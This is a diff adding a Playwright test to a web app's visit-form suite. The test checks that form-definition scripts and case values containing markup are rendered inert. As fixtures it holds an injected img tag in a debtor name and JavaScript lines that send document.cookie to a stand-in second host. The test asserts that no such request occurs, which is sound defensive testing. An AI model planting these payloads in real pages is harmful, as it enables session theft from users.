@@ -211,6 +211,74 @@ test.describe('The visit form', () => {
     expect(await page.evaluate(() => (window as unknown as { pwned?: number }).pwned)).toBeUndefined();
   });
 
+  test('a definition’s scripts do not run and a case value in its markup shows as text; the visit still arrives', async ({
+    page,
+    backoffice,
+  }) => {
+    // Another host than the firm's (127.0.0.1) and the app's: whatever asks it for anything is seen.
+    const elsewhere = backoffice.url.replace('127.0.0.1', 'localhost') + '/elsewhere/';
+    const askedElsewhere: string[] = [];
+    page.on('request', (request) => {
+      if (request.url().startsWith(elsewhere)) askedElsewhere.push(request.url());
+    });
+    const debtor = `Jo <img src="${elsewhere}debtor.png"> Bloggs`;
+    await page.route('**/case_actions_panels/case_variables/**', async (route) => {
+      const response = await route.fetch();
+      const answer = await response.json();
+      answer.variables.case_data_large.debtor_name = debtor;
+      await route.fulfill({ response, json: answer });
+    });
+    const leak = (what: string) =>
+      `new Image().src = '${elsewhere}${what}?' + document.cookie; window.scriptRan = true`;
+    await backoffice.setVisitForm({
+      display: 'wizard',
+      components: [
+        {
+          type: 'panel',
+          key: 'pageAddress',
+          title: 'Address',
+          components: [
+            { type: 'htmlelement', key: 'debtor', tag: 'p', content: '<b>Debtor:</b> {{debtor_name}}' },
+            {
+              type: 'textfield',
+              key: 'address1',
+              label: 'Address line 1',
+              input: true,
+              defaultValue: '{{address1}}',
+            },
+            { type: 'textfield', key: 'named', label: 'Name on the door ({{debtor_name}})', input: true },
+            {
+              type: 'textfield',
+              key: 'seen',
+              label: 'Seen at the door',
+              input: true,
+              calculateValue: `${leak('calculated')}; value = 'calculated'`,
+              customConditional: `${leak('condition')}; show = true`,
+            },
+          ],
+        },
+        { type: 'panel', key: 'pageOutcome', title: 'Outcome', components: [] },
+      ],
+    });
+
+    const id = await openVisit(page, backoffice);
+    await expect(form(page).locator('.formio-component-debtor')).toHaveText(`Debtor: ${debtor}`);
+    await expect(form(page).locator('.formio-component-named label')).toContainText(debtor);
+    await expect(form(page).locator('img')).toHaveCount(0);
+    const outcome = await chooseOutcomeAndSubmit(page);
+    await expect(toast(page, 'Form data has been saved sucessfully.')).toBeVisible();
+
+    const [record] = await sentTo(backoffice, RECORD);
+    expect(record.body).toMatchObject({ case_id: id });
+    const { form_data } = JSON.parse(String((record.body as Record<string, unknown>)['form_values']));
+    expect(form_data).toMatchObject({ visit_outcome: outcome });
+    expect(form_data.seen).not.toBe('calculated');
+    expect(
+      await page.evaluate(() => (window as unknown as { scriptRan?: boolean }).scriptRan),
+    ).toBeUndefined();
+    expect(askedElsewhere).toEqual([]);
+  });
+
   test('a form killed with its modal open leaves nothing that swallows the next note of the case page', async ({
     page,
     backoffice,
